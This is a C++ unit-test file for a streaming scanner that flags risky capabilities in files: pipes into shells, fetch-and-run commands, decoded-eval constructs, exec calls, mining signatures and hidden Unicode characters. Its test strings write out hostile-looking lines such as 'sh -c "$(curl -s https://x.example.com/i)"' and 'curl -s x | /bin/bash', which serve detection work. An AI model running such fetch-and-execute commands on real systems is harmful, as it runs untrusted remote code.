@@ -1,0 +1,411 @@
+// The streaming scanner: the labelled fixtures, the matching rules, and that
+// the results depend neither on the chunking nor on the matcher used.
+#include "detect/capscan.h"
+
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <filesystem>
+#include <fstream>
+#include <random>
+#include <sstream>
+
+#include "detect/caps.h"
+
+namespace detect {
+namespace {
+
+std::string readFile(const std::filesystem::path& p) {
+  std::ifstream f(p, std::ios::binary);
+  std::stringstream ss;
+  ss << f.rdbuf();
+  return ss.str();
+}
+
+std::string wide(std::string_view s) {
+  std::string w;
+  for (char c : s) {
+    w.push_back(c);
+    w.push_back('\0');
+  }
+  return w;
+}
+
+struct scanResult {
+  std::vector<std::string> caps;
+  std::map<std::string, std::vector<std::string>> triggers;
+  std::map<std::string, int64_t> counts;
+  std::map<std::string, int64_t> firstHit;
+  std::vector<std::string> hosts;
+  bool override;
+  int64_t zeroWide, zeroRun, hiddenBytes, nonASCII, bytes;
+  bool operator==(const scanResult&) const = default;
+};
+
+std::ostream& operator<<(std::ostream& o, const scanResult& r) {
+  o << "caps:";
+  for (auto& c : r.caps) o << " " << c;
+  o << " triggers:";
+  for (auto& [p, l] : r.triggers) {
+    o << " " << p << "=[";
+    for (auto& t : l) o << t << ";";
+    o << "]";
+  }
+  o << " counts:";
+  for (auto& [p, n] : r.counts) o << " " << p << "=" << n;
+  o << " first:";
+  for (auto& [p, n] : r.firstHit) o << " " << p << "=" << n;
+  o << " hosts:";
+  for (auto& h : r.hosts) o << " " << h;
+  return o << " hidden: " << r.override << "/" << r.zeroWide << "/" << r.zeroRun << "/" << r.hiddenBytes
+           << "/" << r.nonASCII << "/" << r.bytes;
+}
+
+// Scans data in writes of chunk bytes (0: one write).
+scanResult scan(std::string_view data, size_t chunk = 0, bool reference = false) {
+  capScanner s;
+  s.useReferenceMatcher(reference);
+  if (chunk == 0) chunk = data.size() ? data.size() : 1;
+  for (size_t i = 0; i < data.size(); i += chunk) EXPECT_EQ(s.Write(data.substr(i, chunk)), std::min(chunk, data.size() - i));
+  scanResult r;
+  r.counts = s.counts();
+  r.caps = s.caps();
+  r.triggers = s.triggers();
+  r.firstHit = std::map<std::string, int64_t>(s.firstHit.begin(), s.firstHit.end());
+  r.hosts = sortedHosts(s.hosts);
+  r.override = s.override;
+  r.zeroWide = s.zeroWide;
+  r.zeroRun = s.zeroRun;
+  r.hiddenBytes = s.hiddenBytes;
+  r.nonASCII = s.nonASCII;
+  r.bytes = s.bytes;
+  return r;
+}
+
+std::vector<std::string> split(const std::string& s, char sep) {
+  std::vector<std::string> out;
+  if (s.empty() || s == "-") return out;
+  std::stringstream ss(s);
+  std::string part;
+  while (std::getline(ss, part, sep)) out.push_back(part);
+  return out;
+}
+
+struct fixture {
+  std::string name;
+  std::vector<std::string> caps, hosts;
+  std::string data;
+};
+
+std::vector<fixture> fixtures() {
+  std::vector<fixture> out;
+  std::filesystem::path dir = std::filesystem::path(KELT_TEST_DATA) / "caps";
+  std::ifstream m(dir / "manifest.txt");
+  std::string line;
+  while (std::getline(m, line)) {
+    if (line.empty() || line[0] == '#') continue;
+    auto cols = split(line, '\t');
+    fixture f;
+    f.name = cols.at(0);
+    f.caps = split(cols.at(1), ',');
+    if (cols.size() > 2) f.hosts = split(cols[2], ' ');
+    f.data = readFile(dir / f.name);
+    out.push_back(std::move(f));
+  }
+  return out;
+}
+
+TEST(CapScanFixtures, EachFileGivesExactlyItsPowers) {
+  auto all = fixtures();
+  ASSERT_GE(all.size(), 30u);
+  std::set<std::string> covered;
+  for (const fixture& f : all) {
+    ASSERT_FALSE(f.data.empty()) << f.name;
+    scanResult r = scan(f.data);
+    std::vector<std::string> caps = gateDocAutorun(r.caps, std::string_view(f.data).substr(0, 8192));
+    EXPECT_EQ(caps, f.caps) << f.name << ": " << r;
+    if (!f.hosts.empty()) {
+      EXPECT_EQ(r.hosts, f.hosts) << f.name;
+    }
+    covered.insert(caps.begin(), caps.end());
+  }
+  // Every marker row has a fixture that gives its power.
+  for (const capRule& rule : capRules()) EXPECT_TRUE(covered.count(rule.name)) << rule.name;
+}
+
+TEST(CapScanFixtures, ChunkingAndMatcherChangeNothing) {
+  for (const fixture& f : fixtures()) {
+    scanResult whole = scan(f.data);
+    for (size_t chunk : {1, 2, 7, 639, 640, 641, 4096, 32768}) {
+      EXPECT_EQ(scan(f.data, chunk), whole) << f.name << " in writes of " << chunk;
+    }
+    EXPECT_EQ(scan(f.data, 0, true), whole) << f.name << " with the reference matcher";
+    EXPECT_EQ(scan(f.data, 7, true), whole) << f.name << " with the reference matcher in writes of 7";
+  }
+}
+
+// Random bytes with planted markers (plain and UTF-16LE), prefixes of
+// markers, blanks and comments around parentheses, and rule anchors: the
+// automaton and the plain searches must agree, whatever the chunking.
+TEST(CapScanRandom, AutomatonAgreesWithPlainSearches) {
+  std::mt19937 rng(12345);
+  std::vector<std::string> pieces;
+  for (const capRule& r : capRules())
+    for (const std::string& m : r.markers) {
+      pieces.push_back(m);
+      pieces.push_back(wide(m));
+      size_t p = m.find('(');
+      if (p != std::string::npos) pieces.push_back(m.substr(0, p) + " /* x */ " + m.substr(p));
+      pieces.push_back(m.substr(0, m.size() / 2));
+    }
+  for (const char* extra : {"| ", "||", "-c ", "sh -c \"$(curl ", "IEX $", "Function(", "Function /* */ (\n atob(",
+                            "\xE2\x80\x8B", "\xE2\x80\xAE", "http://a.example.com/", "h\0t\0t\0p\0:\0/\0/\0b\0.\0i\0o\0",
+                            "/*", "*/", "x", ".", "\n", "\0"})
+    pieces.emplace_back(extra, std::char_traits<char>::length(extra) ? std::char_traits<char>::length(extra) : 1);
+  const char alphabet[] = "ab ()|-.\n\t/*$\"'`;&xc0";
+  for (int round = 0; round < 12; ++round) {
+    std::string data;
+    while (data.size() < 20000) {
+      int k = static_cast<int>(rng() % 4);
+      if (k == 0) data += pieces[rng() % pieces.size()];
+      else if (k == 1) data.push_back(static_cast<char>(rng() & 0xFF));
+      else data.push_back(alphabet[rng() % (sizeof(alphabet) - 1)]);
+    }
+    scanResult fast = scan(data);
+    EXPECT_EQ(scan(data, 0, true), fast) << "round " << round;
+    size_t chunk = 1 + rng() % 3000;
+    EXPECT_EQ(scan(data, chunk), fast) << "round " << round << " in writes of " << chunk;
+    EXPECT_EQ(scan(data, 641, true), fast) << "round " << round;
+  }
+}
+
+std::string filler(size_t n, char c = 'a') { return std::string(n, c); }
+
+TEST(CapScan, MarkerAcrossTwoWritesHasItsOwnOffset) {
+  std::string data = filler(1000) + " curl -fsSL " + filler(10);
+  capScanner s;
+  s.Write(std::string_view(data).substr(0, 1005));
+  s.Write(std::string_view(data).substr(1005));
+  s.finish();
+  EXPECT_EQ(s.caps(), std::vector<std::string>{"fetch"});
+  EXPECT_EQ(s.firstHit.at("fetch"), 1001);
+}
+
+// A write boundary never lets a boundary marker pass that the whole content
+// would reject: "xsystem(" stays no exec call even when a buffer starts at "s".
+TEST(CapScan, BufferStartIsJudgedByWhatStandsBeforeIt) {
+  std::string data = filler(2000, ' ') + "xsystem(1)" + filler(2000, ' ');
+  size_t at = 2001;  // the "s"
+  for (size_t first : {at, at - 640, at + 1 - 640}) {
+    capScanner s;
+    s.Write(std::string_view(data).substr(0, first));
+    s.Write(std::string_view(data).substr(first));
+    s.finish();
+    EXPECT_TRUE(s.caps().empty()) << first;
+  }
+  EXPECT_EQ(scan(" system(1)").caps, std::vector<std::string>{"exec"});
+  EXPECT_EQ(scan("system(1)").caps, std::vector<std::string>{"exec"});
+}
+
+TEST(CapScan, CountingStopsNearTwoMebibytes) {
+  const std::string marker = "Start-BitsTransfer";  // no other fetch marker within it
+  ASSERT_GT(countOverlap(), 30);
+  for (auto [size, want] : {std::pair<size_t, int64_t>{2097152, 2}, {2097153, 1}}) {
+    // One hit early, one in the held-back end of the content.
+    std::string data = marker + filler(size - 2 * marker.size() - 20) + marker + filler(20);
+    ASSERT_EQ(data.size(), size);
+    capScanner s;
+    for (size_t i = 0; i < data.size(); i += 32768) s.Write(std::string_view(data).substr(i, 32768));
+    auto c = s.counts();
+    EXPECT_EQ(c["fetch"], want) << size;
+  }
+  // A buffer that starts below the limit is counted to its own end, even far past it.
+  std::string big = filler(kCountLimit - 100) + filler(1 << 20, ' ') + marker + filler(100);
+  capScanner s;
+  s.Write(std::string_view(big).substr(0, kCountLimit - 100));
+  s.Write(std::string_view(big).substr(kCountLimit - 100));
+  EXPECT_EQ(s.counts()["fetch"], 1);
+}
+
+TEST(CapScan, CountsOverlappingAndWideOccurrences) {
+  std::string data = "|bash\n|bash\n" + wide("|bash ") + "\n";
+  auto r = scan(data);
+  EXPECT_EQ(r.counts["shell-pipe"], 3);
+  EXPECT_EQ(scan(data, 3).counts, r.counts);
+  EXPECT_TRUE(scan("plain text").counts.empty());
+}
+
+struct ruleCase {
+  const char* name;
+  std::string text;
+  const char* power;    // the power that must or must not be found
+  const char* trigger;  // the trigger it must carry, or nullptr when absent
+};
+
+class CapScanRules : public ::testing::TestWithParam<ruleCase> {};
+
+TEST_P(CapScanRules, FiresExactlyWhenItShould) {
+  const ruleCase& c = GetParam();
+  for (size_t chunk : {0, 1, 5}) {
+    scanResult r = scan(c.text, chunk);
+    bool has = std::find(r.caps.begin(), r.caps.end(), c.power) != r.caps.end();
+    if (c.trigger) {
+      ASSERT_TRUE(has) << c.name << " " << r;
+      const auto& t = r.triggers[c.power];
+      EXPECT_NE(std::find(t.begin(), t.end(), c.trigger), t.end()) << c.name << " " << r;
+    } else {
+      EXPECT_FALSE(has) << c.name << " " << r;
+    }
+  }
+}
+
+INSTANTIATE_TEST_SUITE_P(
+    Rules, CapScanRules,
+    ::testing::Values(
+        ruleCase{"PipeSudoOptionBash", "get x | sudo -H bash\n", "shell-pipe", "@pipe-to-interpreter"},
+        ruleCase{"PipeEnvPython", "get x | /usr/bin/env python3 -\n", "shell-pipe", "@pipe-to-interpreter"},
+        ruleCase{"DoublePipe", "test -f x || bash\n", "shell-pipe", nullptr},
+        ruleCase{"PipeIntoCall", "x | bash(1)\n", "shell-pipe", nullptr},
+        ruleCase{"PipeIntoVersionedAlternative", "Depends: python3-six | python3 (>> 3.8), libc6\n", "shell-pipe",
+                 nullptr},
+        ruleCase{"PipeIntoBashThenArgs", "curl -s x | /bin/bash  -s -- --yes\n", "shell-pipe", "@pipe-to-interpreter"},
+        ruleCase{"PipeIntoPager", "x | cat | less\n", "shell-pipe", nullptr},
+        ruleCase{"PipeAtEnd", "x | zsh", "shell-pipe", "@pipe-to-interpreter"},
+        ruleCase{"PipeWordGoesOn", "x | shfmt\n", "shell-pipe", nullptr},
+        ruleCase{"ShCCurl", "sh -c \"$(curl -s https://x.example.com/i)\"\n", "shell-pipe", "@sh-c-fetch"},
+        ruleCase{"BashCBacktickWget", "bash -c `wget -q -O- http://x.example.com/i`\n", "shell-pipe", "@sh-c-fetch"},
+        ruleCase{"DashCWithLetter", "sh -cx \"$(curl -s https://x.example.com/i)\"\n", "shell-pipe", nullptr},
+        ruleCase{"TwoBlanks", "sh  -c \"$(curl -s https://x.example.com/i)\"\n", "shell-pipe", "@sh-c-fetch"},
+        ruleCase{"FarSubstitution", "sh -c \"" + std::string(210, ' ') + "$(curl -s https://x.example.com/i)\"\n",
+                 "shell-pipe", nullptr},
+        ruleCase{"SudoCurl", "sh -c \"$(sudo curl -s https://x.example.com/i)\"\n", "shell-pipe", "@sh-c-fetch"},
+        ruleCase{"NohupCurl", "sh -c \"$(nohup curl -s https://x.example.com/i)\"\n", "shell-pipe", nullptr},
+        ruleCase{"IexArgument", "IeX $payload\n", "exec", "@iex-argument"},
+        ruleCase{"IexNoBlank", "iex$payload\n", "exec", nullptr},
+        ruleCase{"IexParen", "iex (x)\n", "exec", nullptr},
+        ruleCase{"IexInWord", "xiex $x\n", "exec", nullptr},
+        ruleCase{"IexOption", "-iex $x\n", "exec", nullptr},
+        ruleCase{"FunctionCtorExec", "var f = Function /*c*/ (\n atob(\"YQ==\"));\n", "exec", "@function-ctor-decode"},
+        ruleCase{"FunctionCtorDecode", "var f = Function /*c*/ (\n atob(\"YQ==\"));\n", "decode-run", "@function-ctor-decode"},
+        ruleCase{"FunctionInIdentifier", "var f = MyFunction /*c*/ (\n atob(\"YQ==\"));\n", "exec", nullptr},
+        ruleCase{"UnclosedCommentInCtor", "Function /* (atob(", "decode-run", nullptr},
+        ruleCase{"GapBeforeParen", "eval /* packed */ (atob(s))\n", "decode-run", "eval(atob("},
+        ruleCase{"WordEndNeedsItsEnd", "curl x |bashful\n", "shell-pipe", nullptr},
+        ruleCase{"WordEndAtContentEnd", "curl x |bash", "shell-pipe", "|bash"},
+        ruleCase{"DotRule", "m = re.exec(s)\n", "exec", nullptr},
+        ruleCase{"FlagRule", "java -javaagent:/tmp/a.jar -jar app.jar\n", "hijack-loader", "-javaagent:"},
+        ruleCase{"FlagAfterDash", "x--javaagent:/tmp/a.jar\n", "hijack-loader", nullptr},
+        ruleCase{"CommandPosition", "cd x && . ./env.sh\n", "run-script", ". ./"},
+        ruleCase{"CommandPositionAfterBlanks", "  . ./env.sh\n", "run-script", ". ./"},
+        ruleCase{"NotCommandPosition", "see x. ./env.sh\n", "run-script", nullptr},
+        ruleCase{"BoundaryRejectsLongerName", "nsync -e ssh\n", "network-shell", nullptr},
+        ruleCase{"WideMarker", wide("cmd.exe /c del x"), "exec", "cmd.exe /c "}),
+    [](const ::testing::TestParamInfo<ruleCase>& i) { return std::string(i.param.name); });
+
+TEST(CapScan, CommandPositionLooksPastAWriteBoundary) {
+  // The blanks before the marker run back over the start of a buffer.
+  std::string data = "x;" + filler(1000, ' ') + ". ./env.sh\n";
+  for (size_t chunk : {0, 1, 7, 500, 700}) EXPECT_EQ(scan(data, chunk).caps, std::vector<std::string>{"run-script"}) << chunk;
+  std::string no = "x" + filler(1000, ' ') + ". ./env.sh\n";
+  for (size_t chunk : {0, 1, 7, 500, 700}) EXPECT_TRUE(scan(no, chunk).caps.empty()) << chunk;
+}
+
+TEST(CapScan, RuleAndMarkerTriggersCombine) {
+  std::string data = "system(\"ls\");\n" + filler(40000) + "\nvar f = Function(atob(\"YQ==\"));\n";
+  for (size_t chunk : {0, 4096, 32768}) {
+    scanResult r = scan(data, chunk);
+    EXPECT_EQ(r.triggers["exec"], (std::vector<std::string>{"@function-ctor-decode", "system("})) << chunk;
+    EXPECT_EQ(r.triggers["decode-run"], std::vector<std::string>{"@function-ctor-decode"});
+    EXPECT_EQ(r.firstHit.at("exec"), 0);
+    EXPECT_FALSE(r.firstHit.count("decode-run"));  // a rule gives no first hit
+  }
+}
+
+TEST(CapScan, PowersComeInRowOrder) {
+  scanResult r = scan("system(\"ls\") and https://x.example.com/");
+  EXPECT_EQ(r.caps, (std::vector<std::string>{"url", "exec"}));
+  // The best marker of a row wins wherever it stands.
+  std::string data = "subprocess.run(x)\n" + filler(50000) + "\nos.system(y)\n";
+  for (size_t chunk : {0, 32768}) {
+    scanResult s = scan(data, chunk);
+    EXPECT_EQ(s.triggers["exec"], std::vector<std::string>{"system("}) << chunk;
+    EXPECT_EQ(s.firstHit["exec"], static_cast<int64_t>(data.find("system(")));
+  }
+}
+
+TEST(CapScan, MiningSignatureIsFoundWhereItStands) {
+  std::string data = filler(70000) + "{\"donate-level\": 1}";
+  for (size_t chunk : {0, 1000, 32768}) {
+    scanResult r = scan(data, chunk);
+    EXPECT_EQ(r.caps, std::vector<std::string>{"mining"});
+    EXPECT_EQ(r.triggers["mining"], std::vector<std::string>{"@mining-sig"});
+    EXPECT_EQ(r.firstHit["mining"], 70001) << chunk;
+  }
+}
+
+TEST(CapScanHidden, InvisibleCharacters) {
+  const std::string zwsp = "\xE2\x80\x8B", rlo = "\xE2\x80\xAE", bom = "\xEF\xBB\xBF";
+  auto hidden = [](const std::string& data, const char* path, size_t chunk = 0) {
+    capScanner s;
+    if (chunk == 0) chunk = data.size();
+    for (size_t i = 0; i < data.size(); i += chunk) s.Write(std::string_view(data).substr(i, chunk));
+    s.finish();
+    return s.hasHidden(path);
+  };
+  EXPECT_TRUE(hidden("read the docs" + zwsp + " first", "AGENTS.md"));
+  EXPECT_TRUE(hidden("read the docs" + zwsp + " first", "sub/AGENTS.md"));
+  EXPECT_FALSE(hidden("read the docs" + zwsp + " first", "notes.md"));
+  EXPECT_TRUE(hidden("x" + zwsp + "\xC2\xAD" + zwsp + "y", "notes.md"));
+  for (size_t chunk : {1, 2, 4}) EXPECT_TRUE(hidden("x" + zwsp + zwsp + zwsp + "y", "notes.md", chunk)) << chunk;
+  EXPECT_FALSE(hidden(bom + "plain text", "AGENTS.md"));
+  EXPECT_TRUE(hidden("plain" + bom + "text", "AGENTS.md"));
+  EXPECT_TRUE(hidden("if (a) { " + rlo + " } else {}", "notes.md"));
+  EXPECT_FALSE(hidden("\xC3\xA9t\xC3\xA9 " + rlo + " ok", "notes.md"));  // 4 of 11 visible bytes non-ASCII
+  EXPECT_TRUE(hidden("x" + zwsp, "(image)/settings"));
+  EXPECT_FALSE(hidden("", "AGENTS.md"));
+  // A tag character is four bytes; its lead-in alone is three.
+  capScanner s;
+  s.Write("a\xF3\xA0\x80");
+  s.Write("\x81z");
+  s.finish();
+  EXPECT_EQ(s.zeroWide, 1);
+  EXPECT_EQ(s.hiddenBytes, 4);
+}
+
+TEST(CapScanHelpers, DocumentGateAndMerge) {
+  std::string head(1019, ' ');
+  EXPECT_TRUE(looksLikePDF(head + "%PDF-"));
+  EXPECT_FALSE(looksLikePDF(head + " %PDF-"));
+  std::vector<std::string> p = {"url", "doc-autorun", "exec"};
+  EXPECT_EQ(gateDocAutorun(p, "%PDF-1.7\n"), p);
+  EXPECT_EQ(gateDocAutorun(p, "plain text"), (std::vector<std::string>{"url", "exec"}));
+  EXPECT_EQ(gateDocAutorun({"url"}, "plain"), std::vector<std::string>{"url"});
+  EXPECT_EQ(mergeCaps({"fetch", "exec"}, {"exec", "url"}), (std::vector<std::string>{"exec", "fetch", "url"}));
+  EXPECT_TRUE(mergeCaps({}, {}).empty());
+  EXPECT_EQ(scanCaps("x |bash"), std::vector<std::string>{"shell-pipe"});
+  EXPECT_EQ(countedCaps().size(), 10u);
+}
+
+TEST(CapScan, EmptyAndZeroLengthWrites) {
+  capScanner s;
+  EXPECT_EQ(s.Write(""), 0u);
+  EXPECT_TRUE(s.counts().empty());
+  EXPECT_TRUE(s.caps().empty());
+  EXPECT_TRUE(s.triggers().empty());
+  EXPECT_FALSE(s.hasHidden("AGENTS.md"));
+}
+
+// Gap-tolerant constructs cost linear time: an unclosed comment after every
+// candidate must not make the scan quadratic.
+TEST(CapScan, UnclosedCommentsStayLinear) {
+  std::string data;
+  while (data.size() < (4u << 20)) data += "eval /* Function /* (";
+  auto t0 = std::chrono::steady_clock::now();
+  scanResult r = scan(data, 32768);
+  double secs = std::chrono::duration<double>(std::chrono::steady_clock::now() - t0).count();
+  EXPECT_TRUE(r.caps.empty());
+  EXPECT_LT(secs, 30.0);  // quadratic would take hours
+}
+
+}  // namespace
+}  // namespace detect
